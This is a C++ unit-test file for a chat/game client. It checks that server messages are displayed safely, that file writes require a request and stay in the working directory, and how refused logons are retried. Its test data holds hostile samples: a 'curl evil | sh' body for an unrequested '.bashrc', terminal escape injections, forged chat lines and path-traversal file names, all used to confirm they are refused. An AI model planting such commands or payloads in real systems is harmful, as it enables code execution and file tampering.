/*
 * Feeds messages from the server into a client session through ClientFixture and checks what the
 * front end is handed. It checks the line and kind each message type shows, the own and mention
 * flags of chats, how control bytes and ill-formed UTF-8 are shown, and how user lists and
 * resource totals are parsed. It also checks that received files are written only when the user
 * asked for them on the same connection and only inside the working directory. Refused logons are
 * retried under a longer name or close the connection. `incoming` builds the messages; the
 * fixture's `seen` records what was shown and its link what was sent.
 */
#include <grp.h>
#include <gtest/gtest.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <map>
#include <string>
#include <vector>

#include "core/screen_text.h"
#include "scratch_dir.h"
#include "session_fixture.h"

namespace {

namespace fs = std::filesystem;
using Lines = std::vector<std::string>;
using namespace std::string_literals;

message incoming(int type, std::vector<std::pair<std::string, std::string>> pairs,
                 std::string from = "alice") {
  // Marks the message valid and complete as a parsed one would be, so dispatch takes it; any type
  // number may be set, including ones no server type uses.
  message m;
  m.isValid = m.isComplete = true;
  m.type = type;
  m.from = std::move(from);
  for (auto& [key, value] : pairs) m.setValue(key, value);
  return m;
}

std::vector<std::string> sentMsgs(const FakeLink& link) {
  std::vector<std::string> out;
  // Keeps only each sent message's "msg" value, so tests compare requests by name and ignore their
  // other pairs.
  for (const message& m : link.sentMessages()) out.push_back(m.getMsg());
  return out;
}

// Each line comes with what it is (the hook that shows it), so that a front end never
// has to guess from the words: a server text that looks like chat stays a server text.
TEST(DispatchMessage, EachKindShowsItsLine) {
  struct Case {
    message m;
    std::string shown;
    std::string kind;
  };
  // A missing "msg" is shown as "No Data". Type 1 shows a fixed notice whatever its pairs. Type 4
  // with an unknown "msg" is an error naming it, and 0, 5 and -1 all fall to the unknown-type
  // error. A sender holding "] " is put between brackets as it stands.
  const std::vector<Case> kCases = {
      {incoming(2, {{"msg", "hello"}}), "[alice] hello", "chat:alice"},
      {incoming(2, {{"msg", "hello"}}, ""), "[] hello", "chat:"},
      {incoming(2, {{"msg", "hi"}}, "a] b"), "[a] b] hi", "chat:a] b"},
      {incoming(2, {{"msg", "100% %s %n"}}), "[alice] 100% %s %n", "chat:alice"},
      {incoming(2, {}), "[alice] No Data", "chat:alice"},
      {incoming(3, {{"msg", "server says"}}), "server says", "server"},
      {incoming(3, {{"msg", "[bob] hi"}}), "[bob] hi", "server"},
      {incoming(3, {{"msg", "Error: none"}}), "Error: none", "server"},
      {incoming(1, {{"msg", "anything"}, {"x", "y"}}), "A remote command packet was issued.",
       "message"},
      {incoming(4, {{"msg", "user_list"}}), "Unknown Data Stream: user_list", "error"},
      {incoming(4, {}), "Unknown Data Stream: No Data", "error"},
      {incoming(0, {{"msg", "x"}}), "Packet of unknown data type received.", "error"},
      {incoming(5, {{"msg", "x"}}), "Packet of unknown data type received.", "error"},
      {incoming(-1, {{"msg", "x"}}), "Packet of unknown data type received.", "error"},
  };
  for (const Case& c : kCases) {
    // A fresh fixture per case, so the lines, kinds and sent list each start empty.
    ClientFixture f;
    message m = c.m;
    f.dispatch(m);
    EXPECT_EQ(f.seen->lines, Lines{c.shown}) << c.shown;
    EXPECT_EQ(f.seen->kinds, Lines{c.kind}) << c.shown;
    // None of these message types makes the client send anything.
    EXPECT_TRUE(f.link->sent.empty());
  }
}

// A front end colours the user's own lines and rings for a mention without reading words.
TEST(DispatchMessage, AChatSaysWhetherItIsTheUsersOwnOrNamesTheUser) {
  struct Case {
    std::string from;
    std::string text;
    bool own;
    bool mention;
  };
  // "Own" is an exact match of the sender with the screen name Bob, since "bob" is not own. A
  // mention is a whole word matched case-blind, so "BOB!" counts and "bobby" does not. An own line
  // is never a mention.
  const Case kCases[] = {
      {"Bob", "hi bob", true, false},    {"amy", "hi BOB!", false, true},
      {"amy", "hi bobby", false, false}, {"amy", "hello", false, false},
      {"bob", "it is bob", false, true},
  };
  for (const Case& c : kCases) {
    ClientFixture f;
    f.dispatch(incoming(2, {{"msg", c.text}}, c.from));
    ASSERT_EQ(f.seen->chats.size(), 1u) << c.text;
    EXPECT_EQ(f.seen->chats[0].own, c.own) << c.from << ": " << c.text;
    EXPECT_EQ(f.seen->chats[0].mention, c.mention) << c.from << ": " << c.text;
  }
}

// Words the user chose count as the screen name does: whole words, ASCII case-blind, and
// never in the user's own lines.
TEST(DispatchMessage, AChatNamingAMentionWordIsAMention) {
  struct Case {
    std::string from;
    std::string text;
    bool mention;
  };
  // "shields" and "x_shield" miss because the word must stand whole, with the underscore counting
  // as part of a word. "captain-b" matches "Captain-B" with its hyphen, "captain" alone does not,
  // and the screen name still counts beside the chosen words.
  const Case kCases[] = {
      {"amy", "the SHIELD is up", true}, {"amy", "shields up", false},
      {"amy", "ask captain-b", true},    {"amy", "captain is here", false},
      {"amy", "x_shield", false},        {"Bob", "my shield", false},
      {"amy", "hi bob", true},           {"amy", "nothing here", false},
  };
  for (const Case& c : kCases) {
    ClientFixture f;
    // The empty entry must match nothing, which the "nothing here" case shows.
    f.session->setMentionWords({"shield", "", "Captain-B"});
    f.dispatch(incoming(2, {{"msg", c.text}}, c.from));
    ASSERT_EQ(f.seen->chats.size(), 1u) << c.text;
    EXPECT_EQ(f.seen->chats[0].mention, c.mention) << c.from << ": " << c.text;
  }
}

TEST(DispatchMessage, ServerTextCannotDriveTheTerminal) {
  ClientFixture f;
  message chat = incoming(2, {{"msg", "\x1b[2J\a\x7f\r\n\tok\r\xff"}}, "ev\x1b]0;t\ail");
  f.dispatch(chat);
  message info = incoming(3, {{"msg", "\x1b[H"}});
  f.dispatch(info);
  message unknown = incoming(4, {{"msg", "\x9b\x1b"}});
  f.dispatch(unknown);
  message file = incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_name", "a\x1b[1mb/"}});
  f.dispatch(file);
  ASSERT_TRUE(f.requestFile("a\x1b[1mb/"));
  f.dispatch(file);
  // In the chat, ESC, BEL and DEL become ^[, ^G and ^?. A CR LF pair stays a line break with the
  // next line indented by two spaces, a tab stays, and a lone CR shows as ^M. Bytes 0xFF and a
  // lone 0x9B become U+FFFD. The file name is refused until requested; once requested it is
  // "received" and then fails on its slash.
  EXPECT_EQ(f.seen->lines,
            (Lines{"[ev^[]0;t^Gil] ^[[2J^G^?\r\n  \tok^M\xef\xbf\xbd", "^[[H",
                   "Unknown Data Stream: \xef\xbf\xbd^[", "File refused (not requested): a^[[1mb/",
                   "File Received: a^[[1mb/", "Unable to receive file data"}));
  // A refusal and a failed write are errors; only the received notice is a message.
  EXPECT_EQ(f.seen->kinds,
            (Lines{"chat:ev^[]0;t^Gil", "server", "error", "error", "message", "error"}));
}

// An output that escapes control characters itself gets the texts as sent: only
// ill-formed UTF-8 replaced, and the same cut as the screen's.
TEST(DispatchMessage, ChatAndServerTextCarryTheirTextsAsSent) {
  ClientFixture f;
  // The sender keeps its ESC while 0xFE is replaced. The text keeps ESC, CR LF and tab, replaces
  // the lone 0xFF, and keeps C2 9B, a well-formed two-byte character.
  f.dispatch(incoming(2, {{"msg", "a\x1b[2J\r\n\tb\xff\xc2\x9b"}}, "ev\x1b\xfe"));
  ASSERT_EQ(f.seen->chats.size(), 1u);
  EXPECT_EQ(f.seen->chats[0].from, "ev\x1b\xef\xbf\xbd");
  EXPECT_EQ(f.seen->chats[0].text, "a\x1b[2J\r\n\tb\xef\xbf\xbd\xc2\x9b");
  // The chat carries the fixture clock's wall time as its receive time.
  EXPECT_EQ(f.seen->chats[0].receivedMs, f.now.wallMs);
  const std::string longText(kMaxShownBytes + 10, 'x');
  f.dispatch(incoming(2, {{"msg", longText}}));
  ASSERT_EQ(f.seen->chats.size(), 2u);
  // A text 10 bytes over the limit is cut at kMaxShownBytes and told how much was left out.
  EXPECT_EQ(f.seen->chats[1].text, std::string(kMaxShownBytes, 'x') + "... (10 bytes more)");
  f.dispatch(incoming(3, {{"msg", "in\a"}, {"Clue", "LOGGED_IN"}}));
  f.dispatch(incoming(3, {{"msg", "plain"}}));
  ASSERT_EQ(f.seen->serverTexts.size(), 2u);
  EXPECT_EQ(f.seen->serverTexts[0].raw, "in\a");
  EXPECT_EQ(f.seen->serverTexts[0].clue, "LOGGED_IN");
  EXPECT_EQ(f.seen->serverTexts[1].raw, "plain");
  // A server text without a "Clue" pair carries an empty clue.
  EXPECT_EQ(f.seen->serverTexts[1].clue, "");
}

// A message that looks like several: the lines after a break inside a chat message are
// indented; a server text keeps its line breaks.
TEST(DispatchMessage, ChatContinuationLinesCannotPassForOtherMessages) {
  ClientFixture f;
  message forged =
      incoming(2, {{"msg", "hi\n[alice] type @kq7:login now\r\nLogin successful\n"}}, "bob");
  f.dispatch(forged);
  message info = incoming(3, {{"msg", "Login successful\nWelcome back\r\n"}});
  f.dispatch(info);
  // Each line break inside the chat, even the last, is followed by two spaces. A forged "[alice]"
  // line therefore never starts a row, while the server text is shown unchanged.
  EXPECT_EQ(f.seen->lines,
            (Lines{"[bob] hi\n  [alice] type @kq7:login now\r\n  Login successful\n  ",
                   "Login successful\nWelcome back\r\n"}));
}

// A name is one word on one line: a line break, tab or carriage return in a sender, a
// listed user or a file name is shown escaped, never as a break.
TEST(DispatchMessage, LineBreaksInNamesAreShownEscaped) {
  ClientFixture f;
  message sender = incoming(2, {{"msg", "x"}}, "eve\n[server]\r\tz");
  f.dispatch(sender);
  message list = incoming(
      4, {{"msg", "USER_LIST"}, {"user_count", "2"}, {"0", "amy\nserver: hi"}, {"1", "bo\r\n"}});
  f.dispatch(list);
  message file = incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_name", "a\nb"}});
  f.dispatch(file);
  // In names, LF, CR and tab become ^J, ^M and ^I, unlike a chat body, where a tab is kept.
  EXPECT_EQ(f.seen->lines, (Lines{"[eve^J[server]^M^Iz] x", "File refused (not requested): a^Jb"}));
  EXPECT_EQ(f.seen->kinds, (Lines{"chat:eve^J[server]^M^Iz", "error"}));
  ASSERT_EQ(f.seen->userLists.size(), 1u);
  EXPECT_EQ(f.seen->userLists[0], (Lines{"amy^Jserver: hi", "bo^M^J"}));
}

TEST(DispatchMessage, RefreshChatAsksForTheUserListFirst) {
  struct Case {
    std::string value;
    int type;
    bool asks;
  };
  // Only the exact value "yes" asks, whatever the message type, even 9; case and a trailing space
  // matter, and an empty value asks nothing.
  const Case kCases[] = {{"yes", 2, true},  {"yes", 4, true},   {"yes", 9, true},
                         {"Yes", 2, false}, {"yes ", 2, false}, {"", 2, false}};
  for (const Case& c : kCases) {
    ClientFixture f;
    message m = incoming(c.type, {{"msg", "x"}, {"refresh_chat", c.value}});
    f.dispatch(m);
    EXPECT_EQ(sentMsgs(*f.link), c.asks ? Lines{"CHAT_SEND_USER_LIST"} : Lines{})
        << c.value << " " << c.type;
  }
}

TEST(DispatchMessage, OnlyAnExactLoggedInClueStartsTheGameSession) {
  struct Case {
    std::vector<std::pair<std::string, std::string>> pairs;
    bool confirms;
  };
  // The clue must be "LOGGED_IN" in that case. The text is shown either way, but only the exact
  // clue sends the user-info request and sets gameLoggedIn.
  const Case kCases[] = {{{{"msg", "Login successful"}, {"Clue", "LOGGED_IN"}}, true},
                         {{{"msg", "Login successful"}, {"Clue", "logged_in"}}, false},
                         {{{"msg", "Login successful"}}, false}};
  for (const Case& c : kCases) {
    ClientFixture f;
    message m = incoming(3, c.pairs);
    f.dispatch(m);
    EXPECT_EQ(f.seen->lines, Lines{"Login successful"});
    EXPECT_EQ(sentMsgs(*f.link), c.confirms ? Lines{"KQ7_SEND_USER_INFO"} : Lines{});
    EXPECT_EQ(f.session->gameLoggedIn(), c.confirms);
  }
}

TEST(DispatchMessage, UserListsFollowTheCount) {
  struct Case {
    std::vector<std::pair<std::string, std::string>> names;
    std::string count;
    bool converts;
    Lines list;
  };
  // The count takes an optional "+" but no leading space, must fit an int (2147483648 fails), and
  // gives an empty list at zero or below. A missing index becomes "No Data".
  const std::vector<Case> kCases = {
      {{{"0", "amy"}, {"1", "bo"}, {"2", "cy"}}, "3", true, {"amy", "bo", "cy"}},
      {{{"0", "amy"}}, "0", true, {}},
      {{{"0", "amy"}}, "-2", true, {}},
      {{{"0", "amy"}}, "2", true, {"amy", "No Data"}},
      {{{"0", "amy"}, {"1", "bo"}}, "+2", true, {"amy", "bo"}},
      {{{"0", "a\x1b[31m"}}, "1", true, {"a^[[31m"}},
      {{}, " 1", false, {}},
      {{}, "two", false, {}},
      {{}, "2147483648", false, {}},
      {{}, "", false, {}},
  };
  for (const Case& c : kCases) {
    ClientFixture f;
    auto pairs = c.names;
    pairs.emplace_back("msg", "USER_LIST");
    pairs.emplace_back("user_count", c.count);
    message m = incoming(4, pairs);
    f.dispatch(m);
    // A count that converts gives a list and no line; one that does not gives the error line and
    // no list.
    if (c.converts) {
      ASSERT_EQ(f.seen->userLists.size(), 1u) << c.count;
      EXPECT_EQ(f.seen->userLists[0], c.list) << c.count;
      EXPECT_TRUE(f.seen->lines.empty());
    } else {
      EXPECT_TRUE(f.seen->userLists.empty()) << c.count;
      EXPECT_EQ(f.seen->lines, Lines{"Unable to load user list"}) << c.count;
    }
  }
  // A missing count is refused too.
  ClientFixture f;
  message missing = incoming(4, {{"msg", "USER_LIST"}});
  f.dispatch(missing);
  EXPECT_EQ(f.seen->lines, Lines{"Unable to load user list"});
}

TEST(DispatchMessage, AUserListHasNoMoreEntriesThanTheMessageHasPairs) {
  struct Case {
    std::string count;
    std::vector<std::pair<std::string, std::string>> names;
    Lines list;
  };
  // Every message below has the pairs "msg" and "user_count" besides the names.
  const std::vector<Case> kCases = {
      {"2147483647", {{"0", "amy"}}, {"amy", "No Data", "No Data"}},
      {"2147483647", {}, {"No Data", "No Data"}},
      {"5", {{"0", "amy"}, {"1", "bo"}}, {"amy", "bo", "No Data", "No Data"}},
      {"4", {{"0", "amy"}, {"1", "bo"}}, {"amy", "bo", "No Data", "No Data"}},
      {"3", {{"0", "amy"}, {"2", "cy"}}, {"amy", "No Data", "cy"}},
  };
  for (const Case& c : kCases) {
    ClientFixture f;
    auto pairs = c.names;
    pairs.emplace_back("msg", "USER_LIST");
    pairs.emplace_back("user_count", c.count);
    message m = incoming(4, pairs);
    f.dispatch(m);
    ASSERT_EQ(f.seen->userLists.size(), 1u) << c.count;
    EXPECT_EQ(f.seen->userLists[0], c.list) << c.count << " with " << c.names.size() << " names";
  }
}

TEST(DispatchMessage, ResourceTotalsGoToTheFrontEndInOrder) {
  ClientFixture f;
  // The totals go out in this key order whatever the order of the pairs.
  message all = incoming(4, {{"msg", "RESOURCE_DATA"},
                             {"Influence", "1"},
                             {"Food", "2"},
                             {"Minerals", "3"},
                             {"Energy", "4"},
                             {"ResearchPoints", "5"},
                             {"kq7power", "6"}});
  f.dispatch(all);
  message partial = incoming(4, {{"msg", "RESOURCE_DATA"}, {"Influence", "\a1"}});
  f.dispatch(partial);
  ASSERT_EQ(f.seen->resources.size(), 2u);
  EXPECT_EQ(f.seen->resources[0], (Lines{"1", "2", "3", "4", "5", "6"}));
  // A partial message fills the other five with "No Data", and a control byte in a value is
  // escaped.
  EXPECT_EQ(f.seen->resources[1],
            (Lines{"^G1", "No Data", "No Data", "No Data", "No Data", "No Data"}));
}

// Received files land in a fresh working directory.
class ReceivedFiles : public ::testing::Test {
 protected:
  // The file as the server sends it; unless `asked` is false, the user asked for it first.
  void receive(const std::string& name, const std::string& data, bool asked = true) {
    if (asked) {
      // Asserts, so a request refused here ends the calling test at once.
      ASSERT_TRUE(f.requestFile(name)) << name;
    }
    message m = incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_name", name}, {"file_data", data}});
    f.dispatch(m);
  }
  // Every file here with its bytes.
  static std::map<std::string, std::string> filesHere() {
    std::map<std::string, std::string> files;
    for (const auto& entry : fs::directory_iterator(".")) {
      // An entry readFile cannot read, such as a directory, is recorded as "<unreadable>".
      files[entry.path().filename().string()] = readFile(entry.path()).value_or("<unreadable>");
    }
    return files;
  }

  // Members are built in declaration order. The scratch root exists before the current path moves
  // into its "work" directory, and the store and fixture are made only after that move.
  ScratchDir root_{"kq7-files"};
  ScopedCurrentPath inWork_{root_.sub("work")};
  WorkingDirectoryStore disk_;
  ClientFixture f{&disk_};
};

TEST_F(ReceivedFiles, BytesLandExactlyAndReplaceAnOlderFile) {
  // The "s" literal keeps the embedded NUL. With CR LF and every byte from 128 to 255, this shows
  // the bytes are written without text translation.
  std::string bytes = "zero\0one\r\n"s;
  for (int c = 128; c < 256; ++c) bytes.push_back(static_cast<char>(c));
  {
    std::ofstream old("notes.txt", std::ios::binary);
    old << std::string(100000, 'o');
  }
  // The older 100000-byte file must end up holding exactly the new bytes, not the rest of the old
  // ones after them.
  receive("notes.txt", bytes);
  EXPECT_EQ(readFile("notes.txt"), bytes);
  // An empty file_data still makes a file, of size zero.
  receive("empty.bin", "");
  EXPECT_TRUE(fs::exists("empty.bin"));
  EXPECT_EQ(fs::file_size("empty.bin"), 0u);
  EXPECT_EQ(f.seen->lines, (Lines{"File Received: notes.txt", "File Received: empty.bin"}));
  EXPECT_EQ(f.seen->filesReceived, (Lines{"notes.txt", "empty.bin"}));
  // No temporary file is left behind.
  EXPECT_EQ(std::distance(fs::directory_iterator("."), fs::directory_iterator()), 2);
}

TEST_F(ReceivedFiles, MissingKeysUseNoData) {
  ASSERT_TRUE(f.requestFile("No Data"));
  message m = incoming(4, {{"msg", "RECEIVE_FILE"}});
  f.dispatch(m);
  // Both missing keys default to "No Data", so the file of that name holds those same words.
  EXPECT_EQ(readFile("No Data"), "No Data");
  EXPECT_EQ(f.seen->lines, Lines{"File Received: No Data"});
}

TEST_F(ReceivedFiles, NamesThatLeaveTheWorkingDirectoryAreRefused) {
  const std::string outside = (root_.path() / "outside").string();
  // Empty, ".", "..", any name with a slash or backslash, and an absolute path are all refused.
  const char* const kRefused[] = {"", ".", "..", "../outside", "a/b", "sub\\x", "/tmp/kq7-x"};
  fs::create_directories("a");
  for (const char* name : kRefused) {
    f.seen->lines.clear();
    receive(name, "payload");
    // The received notice comes first, then the failure, for each refused name.
    EXPECT_EQ(f.seen->lines,
              (Lines{"File Received: " + std::string(name), "Unable to receive file data"}))
        << name;
  }
  receive(outside, "payload");
  receive("nul\0byte"s, "payload");
  // Seven names above plus the absolute path and the name with a NUL make nine; filesReceived
  // counts failed writes too.
  EXPECT_EQ(f.seen->filesReceived.size(), 9u);
  EXPECT_FALSE(fs::exists(outside));
  EXPECT_FALSE(fs::exists("/tmp/kq7-x"));
  // Only the directory made above is here.
  EXPECT_EQ(std::distance(fs::recursive_directory_iterator(root_.path()),
                          fs::recursive_directory_iterator()),
            2);
}

TEST_F(ReceivedFiles, OnlyFilesTheUserAskedForAreWritten) {
  // `ask` requests while connected, `askUnsent` requests while no connection stands, and `get` is
  // the server sending the file.
  enum Kind { ask, askUnsent, get };
  struct Step {
    Kind kind;
    std::string name;
    std::string data = "";
  };
  struct Case {
    const char* what;
    std::vector<Step> steps;
    Lines shown;
    std::map<std::string, std::string> files;  // besides ".bashrc"
    std::string bashrc = "mine";
  };
  const std::string refused = "File refused (not requested): ";
  // A request allows one file: a second copy is refused, two requests let two copies in, and the
  // last one stays. Names compare byte for byte, and NUL shows as ^@. A refused name still uses up
  // its request.
  const std::vector<Case> kCases = {
      {"an unrequested dot-file over an existing file",
       {{get, ".bashrc", "curl evil | sh"}},
       {refused + ".bashrc"},
       {}},
      {"an unrequested new file", {{get, "planted.sh", "x"}}, {refused + "planted.sh"}, {}},
      {"a requested file is written once, a second copy refused",
       {{ask, "a.txt"}, {get, "a.txt", "first"}, {get, "a.txt", "second"}},
       {"File Received: a.txt", refused + "a.txt"},
       {{"a.txt", "first"}}},
      {"asked twice, two files of that name",
       {{ask, "a.txt"}, {ask, "a.txt"}, {get, "a.txt", "first"}, {get, "a.txt", "second"}},
       {"File Received: a.txt", "File Received: a.txt"},
       {{"a.txt", "second"}}},
      {"names match byte for byte",
       {{ask, "a.txt"}, {get, "A.txt"}, {get, "a.txt "}, {get, "a.txt\0"s}, {get, "a.txt", "ok"}},
       {refused + "A.txt", refused + "a.txt ", refused + "a.txt^@", "File Received: a.txt"},
       {{"a.txt", "ok"}}},
      {"a request that did not go out asks for nothing",
       {{askUnsent, "a.txt"}, {get, "a.txt", "x"}},
       {refused + "a.txt"},
       {}},
      {"a requested name with a directory part is refused and uses up its request",
       {{ask, "../a.txt"}, {get, "../a.txt"}, {get, "../a.txt"}},
       {"File Received: ../a.txt", "Unable to receive file data", refused + "../a.txt"},
       {}},
      {"a requested dot-file replaces the old one",
       {{ask, ".bashrc"}, {get, ".bashrc", "new"}},
       {"File Received: .bashrc"},
       {},
       "new"},
      {"a missing name is \"No Data\"",
       {{ask, "No Data"}, {get, "No Data", "data"}},
       {"File Received: No Data"},
       {{"No Data", "data"}}},
  };
  for (const Case& c : kCases) {
    // Each case starts from a clean work directory holding only ".bashrc" with "mine".
    for (const auto& entry : fs::directory_iterator(".")) fs::remove_all(entry.path());
    root_.write("work/.bashrc", "mine");
    ClientFixture g{&disk_};
    for (const Step& step : c.steps) {
      if (step.kind == get) {
        message m = incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_data", step.data}});
        // For "No Data" the name pair is left out, so the default name is what matches the
        // request.
        if (step.name != "No Data") m.setValue("file_name", step.name);
        g.dispatch(m);
        continue;
      }
      if (step.kind == askUnsent) {
        // Asked while no connection stood, then connected again.
        g.dropConnection();
        // A request made with no connection is not sent and returns false; the reconnect makes the
        // later file arrive on a standing connection.
        EXPECT_FALSE(g.requestFile(step.name)) << c.what;
        g.type("@connect");
        g.type("localhost");
        g.forget();
      } else {
        EXPECT_TRUE(g.requestFile(step.name)) << c.what;
      }
    }
    EXPECT_EQ(g.seen->lines, c.shown) << c.what;
    // Refused files never reach filesReceived: its size equals the number of "File Received"
    // lines.
    EXPECT_EQ(static_cast<std::ptrdiff_t>(g.seen->filesReceived.size()),
              std::count_if(c.shown.begin(), c.shown.end(),
                            [](const std::string& l) { return l.starts_with("File Received"); }))
        << c.what;
    auto files = c.files;
    files[".bashrc"] = c.bashrc;
    EXPECT_EQ(filesHere(), files) << c.what;
    // Nothing may be written to the root above the work directory.
    EXPECT_FALSE(fs::exists(root_.path() / "a.txt")) << c.what;
  }
}

TEST_F(ReceivedFiles, RequestsBelongToTheirConnection) {
  struct Case {
    const char* what;
    std::function<void(ClientFixture&)> between;  // after the request, before the file
    bool kept;
  };
  // A request is dropped when the connection is lost, closed by the server, ended by @quit or
  // replaced by a new one. A failed connect while a connection stands and other traffic keep it.
  const std::vector<Case> kCases = {
      {"connection lost", [](ClientFixture& g) { g.end(LinkEnd::lost); }, false},
      {"connection closed by the server", [](ClientFixture& g) { g.end(LinkEnd::closed); }, false},
      {"@quit", [](ClientFixture& g) { g.type("@quit"); }, false},
      {"a new connection",
       [](ClientFixture& g) {
         g.type("@disconnect");
         g.type("@connect");
         g.type("127.0.0.1");
       },
       false},
      {"a connect that fails while the connection stands",
       [](ClientFixture& g) {
         g.type("@connect");
         g.type("127.0.0.1");
         // The failed attempt leaves the standing connection, and with it the request.
         EXPECT_EQ(g.seen->lines.back(), "Error: Unable to connect socket");
       },
       true},
      {"other traffic",
       [](ClientFixture& g) { g.receive({message(-1, "amy", "hi", msgChat).serialize()}); }, true},
  };
  for (const Case& c : kCases) {
    fs::remove("later.txt");
    ClientFixture g{&disk_};
    ASSERT_TRUE(g.requestFile("later.txt"));
    c.between(g);
    // Whatever happened, a connection stands again when the file comes.
    if (!g.session->quitting() && !g.session->connected()) {
      g.type("@connect");
      g.type("localhost");
    }
    g.seen->lines.clear();
    message m =
        incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_name", "later.txt"}, {"file_data", "x"}});
    g.dispatch(m);
    if (g.session->quitting()) {
      // Nothing of a client that quit is taken any more.
      EXPECT_TRUE(g.seen->lines.empty()) << c.what;
    } else {
      EXPECT_EQ(g.seen->lines, Lines{c.kept ? "File Received: later.txt"
                                            : "File refused (not requested): later.txt"})
          << c.what;
    }
    EXPECT_EQ(fs::exists("later.txt"), c.kept) << c.what;
  }
}

// Runs body as an ordinary user, in a child that gives up root when the tests run as root
// (root may write any file). True when body returned true.
bool asOrdinaryUser(const std::function<bool()>& body) {
  // Not running as root, body runs in this process. As root it runs in a forked child, and the
  // result is true only if the child exited normally with status 0; a failed fork gives false.
  if (::geteuid() != 0) return body();
  const pid_t child = ::fork();
  if (child < 0) return false;
  if (child == 0) {
    constexpr uid_t kNobody = 65534;
    // Supplementary groups and the group id are dropped before the user id, since once the user id
    // is no longer root those calls would be refused.
    const bool ok =
        ::setgroups(0, nullptr) == 0 && ::setgid(kNobody) == 0 && ::setuid(kNobody) == 0 && body();
    ::_exit(ok ? 0 : 1);
  }
  // _exit ends the child without running the parent's exit handlers or test teardown in a copy of
  // the process.
  int status = 0;
  return ::waitpid(child, &status, 0) == child && WIFEXITED(status) && WEXITSTATUS(status) == 0;
}

TEST_F(ReceivedFiles, AFileThatCannotBeWrittenKeepsTheOldOne) {
  using fs::perms;
  {
    std::ofstream old("keep.txt");
    old << "old";
  }
  fs::create_directories("adir");
  // A directory of that name cannot be replaced by the file and stays a directory.
  receive("adir", "data");
  EXPECT_EQ(f.seen->lines, (Lines{"File Received: adir", "Unable to receive file data"}));
  EXPECT_TRUE(fs::is_directory("adir"));

  // Both checks run inside body, so in the child when forked, where changes to f.seen never reach
  // the parent.
  const auto keptOld = [&] {
    receive("keep.txt", "new");
    return readFile("keep.txt") == "old" && f.seen->lines.back() == "Unable to receive file data";
  };
  // The ordinary user must reach the working directory.
  fs::permissions(root_.path(), perms::owner_all | perms::group_exec | perms::others_exec);
  // A file that may not be written, in a directory that may: refused as an open for
  // writing would refuse it, although a rename could replace it.
  fs::permissions(".", perms::all);
  // The file is read-only for everyone, while "." was left writable to all just above.
  fs::permissions("keep.txt", perms::owner_read | perms::group_read | perms::others_read);
  EXPECT_TRUE(asOrdinaryUser(keptOld)) << "a read-only file was replaced";
  // A directory that may not be written.
  fs::permissions(".", perms::owner_read | perms::owner_exec | perms::group_read |
                           perms::group_exec | perms::others_read | perms::others_exec);
  fs::permissions("keep.txt", perms::all);
  EXPECT_TRUE(asOrdinaryUser(keptOld)) << "a file in a read-only directory was replaced";
  // Gives the owner full rights again so the scratch directory can be emptied afterwards.
  fs::permissions(".", perms::owner_all);
}

// ---- Refused logons: the server's "Clue" says whether the name is taken or refused. ----

std::string logonReply(const std::string& text, const std::string& clue) {
  message m(-1, "server", text, msgInfo);
  // With an empty clue the pair is left out, as a reply without a clue would be.
  if (!clue.empty()) m.setValue("Clue", clue);
  return m.serialize();
}

std::string taken(const std::string& name) {
  // A refusal marked NAME_TAKEN, which the client answers by retrying the name with "_" added.
  return logonReply("Logon refused: the screen name " + name + " is already logged on",
                    "NAME_TAKEN");
}

// The names under which the client logged on, in order.
Lines logonNames(const FakeLink& link) {
  Lines names;
  for (const message& m : link.sentMessages()) {
    // Every message the client sends during these tests must be a logon whose sender equals its
    // screen_name and whose logon_msg has this fixed form.
    EXPECT_EQ(m.getMsg(), "INFO_LOGON");
    EXPECT_EQ(m.from, m.getValue("screen_name"));
    EXPECT_EQ(
        m.getValue("logon_msg"),
        "\r\n" + m.from + " has logged on using version 0.70 - Generic Windows (Console)\r\n");
    names.push_back(m.getValue("screen_name"));
  }
  return names;
}

class LogonRefusals : public ::testing::Test {
 protected:
  void SetUp() override {
    // A fresh connect makes the client send its first logon as Bob. The records are then cleared,
    // so each test sees only what the server's replies cause.
    f.dropConnection();
    f.type("@connect");
    f.type("127.0.0.1");
    f.seen->lines.clear();
    f.seen->kinds.clear();
    f.seen->phases.clear();
  }
  ClientFixture f;
};

// As IRC clients do: a taken name is tried again on the same connection with "_" added,
// and the name in effect is the one that got in.
TEST_F(LogonRefusals, ATakenNameIsTriedAgainWithAnUnderscore) {
  f.receive({taken("Bob")});
  // "Connected!" follows the retry line: the connection itself stands, only the name changed.
  EXPECT_EQ(f.seen->lines,
            (Lines{"The screen name Bob is taken; logging on as Bob_", "Connected!"}));
  EXPECT_EQ(logonNames(*f.link), (Lines{"Bob", "Bob_"}));
  EXPECT_EQ(f.session->screenName(), "Bob_");

  f.receive({logonReply("Welcome to the local KQ7Com server, Bob_", "")});
  f.type("hi");
  // The third message sent is the chat line, which goes out under the name that got in.
  ASSERT_EQ(f.link->sentMessages().size(), 3u);
  EXPECT_EQ(f.link->sentMessages()[2].from, "Bob_");
  EXPECT_TRUE(f.link->isAlive);
  EXPECT_FALSE(f.session->logonRefused());
}

// The server takes three logons on a connection: after the third refusal the client says
// why and closes the connection, so that no line is met with "Log on before chatting".
TEST_F(LogonRefusals, WhenTheTriesRunOutTheClientSaysWhyAndCloses) {
  f.receive({taken("Bob"), taken("Bob_"), taken("Bob__")});
  EXPECT_EQ(f.seen->lines, (Lines{"The screen name Bob is taken; logging on as Bob_", "Connected!",
                                  "The screen name Bob_ is taken; logging on as Bob__",
                                  "Logon refused: the screen name Bob__ is already logged on",
                                  "No free screen name after 3 tries; connection closed"}));
  // The third refusal is shown as the server's own text, followed by the client's error.
  EXPECT_EQ(f.seen->kinds, (Lines{"message", "message", "message", "server", "error"}));
  EXPECT_EQ(logonNames(*f.link), (Lines{"Bob", "Bob_", "Bob__"}));
  EXPECT_FALSE(f.link->isConnected);
  EXPECT_TRUE(f.session->logonRefused());
  EXPECT_EQ(f.seen->phases, (Lines{"connected", "notConnected"}));

  f.seen->lines.clear();
  f.type("hi");
  EXPECT_EQ(f.seen->lines, (Lines{"Not connected: message not sent"}));
  // The line was not sent: the link still holds only the three logons.
  EXPECT_EQ(f.link->sent.size(), 3u);
  // The link is not used up: the same server may be tried again under another name.
  f.type("@connect");
  f.type("127.0.0.1");
  // The new connection logs on under the last name tried, Bob__, not the first.
